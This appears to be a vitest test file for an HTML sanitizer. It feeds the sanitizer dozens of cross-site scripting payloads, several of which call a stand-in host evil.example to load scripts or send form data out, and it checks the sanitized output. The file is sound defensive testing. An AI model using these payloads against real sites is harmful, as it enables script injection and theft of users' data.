/*
 * Feeds sanitizeMarkup hostile, harmless and non-markup input. Hostile payloads are judged by
 * survivors, which lists the active parts it still finds, so an empty list is a pass; harmless
 * ones are compared with their exact expected output. Since a check that saw nothing would let
 * every payload through, one test runs survivors on markup that was not sanitized.
 */
import { describe, expect, it } from 'vitest';
import { sanitizeMarkup } from './markup-sanitizer';
import { survivors } from './testing/markup-survivors';

const SITE = 'https://site.example/';

/**
 * With eight spellings of each scheme and five elements to carry them, these three grow into 120
 * payloads.
 */
const SCHEMES = [
  'javascript:alert(1)',
  'data:text/html,<script>alert(1)</script>',
  'vbscript:msgbox(1)',
];
/** One scheme written the ways that browsers still read as that scheme. */
function disguises(address: string): string[] {
  // The first colon ends the scheme. Only the scheme and that colon are disguised; the rest stays
  // as written.
  const colon = address.indexOf(':');
  const scheme = address.slice(0, colon);
  const rest = address.slice(colon + 1);
  // Letters at odd positions become capitals: jAvAsCrIpT. Schemes are read without regard to case.
  const mixed = [...scheme].map((c, i) => (i % 2 ? c.toUpperCase() : c)).join('');
  // Numeric character references, which the HTML parser decodes before the address is read: j
  // becomes &#106;.
  const decimal = [...scheme].map((c) => `&#${c.charCodeAt(0)};`).join('');
  // The same in hexadecimal with leading zeros, so j becomes &#x006a;. A search for one fixed
  // spelling would miss it.
  const paddedHex = [...scheme].map((c) => `&#x00${c.charCodeAt(0).toString(16)};`).join('');
  // The last two rely on address parsing: browsers drop tabs and line breaks anywhere in an
  // address, and control characters and spaces before it. The &colon; and &#58; forms hide the
  // colon itself, so a search of the raw text for "javascript:" finds nothing.
  return [
    address,
    scheme.toUpperCase() + ':' + rest,
    mixed + ':' + rest,
    decimal + ':' + rest,
    paddedHex + '&#58;' + rest,
    scheme + '&colon;' + rest,
    ` \u0001 ${scheme.slice(0, 2)}\t${scheme.slice(2, 4)}&#x0A;${scheme.slice(4)}:${rest}`,
    `${scheme.slice(0, 3)}&#13;${scheme.slice(3)}:${rest}`,
  ];
}

/**
 * Puts the address in different attributes, href, src, xlink:href, poster and cite, so that a
 * check of href alone would not pass. The addresses contain no double quote, which would end the
 * attribute early.
 */
const LINK_PAYLOADS = SCHEMES.flatMap(disguises).flatMap((address) => [
  `<a href="${address}">kept</a>`,
  `<img src="${address}" alt="kept">`,
  `<svg><a xlink:href="${address}"><text>kept</text></a></svg>`,
  `<video poster="${address}" src="${address}">kept</video>`,
  `<blockquote cite="${address}">kept</blockquote>`,
]);

// From the public cheat sheets: each must lose its active part and keep the word "kept" (or nothing).
const PAYLOADS: string[] = [
  '<script>alert(1)</script>kept',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>kept',
  '<img src=x onerror=alert(1) alt=kept>',
  '<body onload=alert(1)>kept',
  '<div onmouseover="alert(1)" ONCLICK=alert(2) oNfOcUs=alert(3) tabindex=0>kept</div>',
  '<details open ontoggle=alert(1)>kept</details>',
  '<audio src=x onerror=alert(1)></audio><video><source onerror=alert(1)></video>kept',
  '<svg onload=alert(1)><circle r=4 /></svg>kept',
  '<svg><script>alert(1)</script></svg>kept',
  '<svg><animate attributeName=href values=javascript:alert(1) /><set attributeName=onload to=alert(1) /></svg>kept',
  '<svg><use href="data:image/svg+xml,&lt;svg onload=alert(1)&gt;"/></svg>kept',
  '<svg><foreignObject><iframe src=javascript:alert(1)></iframe></foreignObject></svg>kept',
  '<svg><style><img src=x onerror=alert(1)></style></svg>kept',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<math href="javascript:alert(1)"><mi>kept</mi></math>',
  '<math><maction actiontype=statusline xlink:href=javascript:alert(1)>kept</maction></math>',
  '<img srcset="javascript:alert(1) 1x, https://site.example/a.png 2x" alt=kept>',
  '<picture><source srcset="javascript:alert(1)"><img src=/a.png alt=kept></picture>',
  '<form action="https://evil.example/steal"><input name=q>kept<input type=submit></form>',
  '<form><button formaction="javascript:alert(1)">kept</button></form>',
  '<input type=image src=x formaction=https://evil.example/ form=f>kept',
  '<button form=f type=submit>kept</button><select><option>a</option><optgroup label=b></optgroup></select>',
  '<textarea>kept</textarea><fieldset><legend>x</legend></fieldset><datalist><option></option></datalist><output>o</output>',
  '<isindex action=javascript:alert(1) type=submit>kept',
  '<base href="https://evil.example/"><a href="/items/show/1">kept</a>',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">kept',
  '<link rel=stylesheet href=https://evil.example/x.css>kept',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe><iframe src=https://evil.example/></iframe>kept',
  '<object data=javascript:alert(1)></object><embed src=javascript:alert(1)>kept',
  '<table background=javascript:alert(1)><tr><td>kept</td></tr></table>',
  '<div style="background:url(javascript:alert(1))">kept</div>',
  '<div style="background-image:URL( https://evil.example/bg.png )">kept</div>',
  '<div style="background:\\75 rl(https://evil.example/a.png)">kept</div>',
  '<p style="background-image:image-set(\'https://evil.example/a.png\' 1x)">kept</p>',
  '<span style="behavior:ur/**/l(x.htc);width:expression(alert(1))">kept</span>',
  // Broken markup.
  '<img src="x onerror=alert(1)//',
  '<a href="javascript:alert(1)"',
  '<<script>alert(1)//<</script>kept',
  '<img """><script>alert(1)</script>">kept',
  '<scr<script>ipt>alert(1)</script>kept',
  '<!--<img src="--><img src=x onerror=alert(1)//">kept',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">kept',
  '<a href="javas\u0000cript:alert(1)">kept</a>',
  '<div id="x"</div><a href=javascript:alert(1)>kept',
];

describe('sanitizeMarkup', () => {
  // The hand-written payloads and the generated links go through the same two checks.
  it.each([...PAYLOADS, ...LINK_PAYLOADS])('leaves nothing active of %s', (payload) => {
    const clean = sanitizeMarkup(payload, SITE);
    expect(survivors(clean)).toEqual([]);
    // Guards against passing by deleting everything. A few payloads, such as the unclosed ones, do
    // not contain the word and skip this; in some it is an image's alt text.
    if (payload.includes('kept')) expect(clean).toContain('kept');
  });

  // A row is input and exact output. Relative addresses become absolute, while mailto and tel
  // links stay as they are. The form and its input go, but the text "Go" inside the form stays.
  it.each([
    ['<a href="/items/show/12">s</a>', '<a href="https://site.example/items/show/12">s</a>'],
    ['<a href="https://other.example/p?q=1">o</a>', '<a href="https://other.example/p?q=1">o</a>'],
    ['<a href="mailto:a@b.example">m</a>', '<a href="mailto:a@b.example">m</a>'],
    ['<a href="tel:+441">t</a>', '<a href="tel:+441">t</a>'],
    ['<p><em>one</em> <strong>two</strong></p>', '<p><em>one</em> <strong>two</strong></p>'],
    ['<label>Name</label><form><input value=x>Go</form>', '<label>Name</label>Go'],
    [
      '<p style="text-align: center; color: rgb(1, 2, 3)">c</p>',
      '<p style="text-align: center; color: rgb(1, 2, 3)">c</p>',
    ],
    ['<img src="pic.jpg" alt="A">', '<img src="https://site.example/pic.jpg" alt="A">'],
  ])('keeps what is harmless: %s', (payload, expected) => {
    expect(sanitizeMarkup(payload, SITE)).toBe(expected);
  });

  it('the check itself sees what it looks for', () => {
    // The findings come in document order, with elements and attributes listed separately. The
    // mixed-case link is reported twice, once for its value and once for its scheme.
    expect(
      survivors(
        '<form action="/x"><button formaction="/y">b</button></form><a href="JaVaScRiPt:x" onclick="y">a</a>',
      ),
    ).toEqual([
      '<form>',
      'form[action]',
      '<button>',
      'button[formaction]',
      'a[href=JaVaScRiPt:x]',
      'a[href] scheme',
      'a[onclick]',
    ]);
  });

  it('drops the presentational background attribute, whose picture address nothing checks', () => {
    // The address is an ordinary http one, so a test of schemes would let it pass; the attribute
    // has to go whatever it holds.
    const shown = sanitizeMarkup(
      '<table background="http://evil.example/t.png"><tr><td>kept</td></tr></table>',
      SITE,
    );
    expect(shown).not.toContain('background');
    expect(shown).toContain('kept');
  });

  it('gives an empty text for anything but markup', () => {
    // A number is not turned into its text: 42 gives '' and not '42', and null does not throw.
    expect(sanitizeMarkup(42, SITE)).toBe('');
    expect(sanitizeMarkup(null, SITE)).toBe('');
  });
});
